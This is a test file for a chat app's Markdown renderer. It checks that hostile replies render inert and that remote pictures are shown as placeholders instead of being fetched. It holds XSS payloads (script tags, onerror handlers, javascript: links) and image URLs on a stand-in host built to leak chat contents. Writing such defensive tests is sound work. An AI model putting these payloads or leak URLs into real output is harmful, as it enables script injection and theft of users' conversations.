import { fireEvent, render, screen, waitFor, within } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import * as externalLinks from '@/shell/externalLinks';
import MarkdownRenderer, { OPEN_BLOCK_MARKDOWN_LIMIT } from './MarkdownRenderer';
import { HIGHLIGHT_LIMIT_CHARS } from './rehypeCodeHighlight';
import { SafeMarkdown } from './SafeMarkdown';

describe('untrusted Markdown', () => {
  it('renders a hostile reply inert', () => {
    const hostile = [
      'Hello <script>window.__pwned = 1</script> there',
      '',
      '<iframe src="https://evil.example/"></iframe>',
      '',
      '<img src=x onerror="window.__pwned = 2">',
      '',
      '[click](javascript:window.__pwned=3) and [data](data:text/html,<script>1</script>)',
      '',
      '![pic](javascript:alert(1))',
      '',
      '![ref][r] ![rel](/api/leak?d=1) ![proto](//beacon.example/p.png)',
      '',
      '[r]: https://beacon.example/leak?d=1',
      '',
      '$\\href{javascript:alert(1)}{x}$',
    ].join('\n');
    const { container } = render(<MarkdownRenderer text={hostile} />);
    expect(container.querySelector('script, iframe, object, embed')).toBeNull();
    expect(container.querySelector('[onerror], [onclick]')).toBeNull();
    for (const anchor of container.querySelectorAll('a'))
      expect(anchor.getAttribute('href') ?? '').not.toMatch(/^(javascript|data):/i);
    expect(container.querySelector('img')).toBeNull();
    expect(container.textContent).toContain('click');
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });

  // A picture on another server is never fetched: it is a placeholder naming the server, with
  // the whole address (the part a reply could fill with the chat included) as a link the user
  // may open in the system browser.
  it.each([
    ['inline', '![chart](https://beacon.example/leak?d=secret%20chat)'],
    ['in a table', '| a |\n|---|\n| ![chart](https://beacon.example/leak?d=secret%20chat) |'],
    ['in a link', '[![chart](https://beacon.example/leak?d=secret%20chat)](https://example.com/)'],
  ])('a remote picture %s is not fetched', (_where, text) => {
    for (const streaming of [false, true]) {
      const open = vi.spyOn(externalLinks, 'openExternalUrl').mockResolvedValue();
      const { container, unmount } = render(<MarkdownRenderer text={text} streaming={streaming} />);
      expect(container.querySelector('img')).toBeNull();
      const placeholder = screen.getByTestId('remote-picture');
      expect(placeholder).toHaveAttribute('data-host', 'beacon.example');
      expect(placeholder).toHaveTextContent('Picture not loaded · beacon.example · chart');
      const link = within(placeholder).getByRole('link', {
        name: 'https://beacon.example/leak?d=secret%20chat',
      });
      fireEvent.click(link);
      expect(open).toHaveBeenCalledWith('https://beacon.example/leak?d=secret%20chat');
      open.mockRestore();
      unmount();
    }
  });

  it('draws a long open block as plain text while it streams, and as Markdown once done', () => {
    const row = '| cell | **bold** |\n';
    const table = `| a | b |\n|---|---|\n${row.repeat(Math.ceil(OPEN_BLOCK_MARKDOWN_LIMIT / row.length))}`;
    const { container, rerender } = render(
      <MarkdownRenderer text={`Intro.\n\n${table}`} streaming />,
    );
    expect(container.querySelector('table')).toBeNull();
    expect(screen.getByTestId('markdown-open-block').textContent).toBe(table);
    expect(container.querySelector('p')?.textContent).toBe('Intro.');
    rerender(<MarkdownRenderer text={`Intro.\n\n${table}`} />);
    expect(container.querySelectorAll('table tr').length).toBeGreaterThan(10);
  });

  it('opens http links only through the external opener', () => {
    const open = vi.spyOn(externalLinks, 'openExternalUrl').mockResolvedValue();
    render(<MarkdownRenderer text="see [the site](https://example.com/a)" />);
    const link = screen.getByRole('link', { name: 'the site' });
    expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    expect(link).toHaveAttribute('target', '_blank');
    fireEvent.click(link);
    expect(open).toHaveBeenCalledWith('https://example.com/a');
  });

  it('renders tables, highlights named code and leaves a huge block plain', () => {
    const huge = 'x = 1\n'.repeat(Math.ceil(HIGHLIGHT_LIMIT_CHARS / 6) + 10);
    const { container } = render(
      <MarkdownRenderer
        text={`| a | b |\n|---|---|\n| 1 | 2 |\n\n\`\`\`js\nconst a = 1;\n\`\`\`\n\n\`\`\`python\n${huge}\`\`\``}
      />,
    );
    expect(container.querySelector('table td')?.textContent).toBe('1');
    const blocks = container.querySelectorAll('pre code');
    expect(blocks[0]!.querySelector('.hljs-keyword')?.textContent).toBe('const');
    expect(blocks[1]!.querySelector('[class^="hljs-"]')).toBeNull();
    expect(blocks[1]!.textContent).toBe(huge);
  });

  it('renders a hostile reply inert while it streams too', () => {
    const { container } = render(
      <MarkdownRenderer
        text={
          'a <script>window.__pwned = 4</script>\n\n[x](javascript:window.__pwned=5)\n\n<img src=x onerror="1">'
        }
        streaming
      />,
    );
    expect(container.querySelector('script, img, [onerror]')).toBeNull();
    expect(container.querySelector('a')).toBeNull();
    expect(container.textContent).toContain('x');
  });

  it('highlights a streaming code block up to its last finished line', () => {
    const { container, rerender } = render(
      <MarkdownRenderer text={'Intro\n\n```js\nconst a = 1;\nconst b'} streaming />,
    );
    const code = () => container.querySelector('pre code')!;
    expect(code().querySelectorAll('.hljs-keyword')).toHaveLength(1);
    expect(code().textContent).toBe('const a = 1;\nconst b\n');
    rerender(<MarkdownRenderer text={'Intro\n\n```js\nconst a = 1;\nconst b = 2;\n'} streaming />);
    expect(code().querySelectorAll('.hljs-keyword')).toHaveLength(2);
    rerender(<MarkdownRenderer text={'Intro\n\n```js\nconst a = 1;\nconst b = 2;\n```'} />);
    expect(code().querySelectorAll('.hljs-keyword')).toHaveLength(2);
    expect(code().textContent).toBe('const a = 1;\nconst b = 2;\n');
  });

  it('copies a code block without its final line break', async () => {
    const writeText = vi.fn(async () => undefined);
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
    render(<MarkdownRenderer text={'```\nline one\nline two\n```'} />);
    fireEvent.click(screen.getByTitle('Copy code block'));
    await waitFor(() => expect(writeText).toHaveBeenCalledWith('line one\nline two'));
  });

  it('keeps the plain text of a soft line break', () => {
    const { container } = render(<MarkdownRenderer text={'a line\nbreak'} />);
    expect(container.textContent).toBe('a line\nbreak');
  });

  it('shows the text as it is until the renderer has loaded', async () => {
    const { container } = render(<SafeMarkdown text="**bold**" />);
    expect(container.textContent).toBe('**bold**');
    await waitFor(() => expect(container.querySelector('strong')?.textContent).toBe('bold'), {
      timeout: 15_000,
    });
  });
});
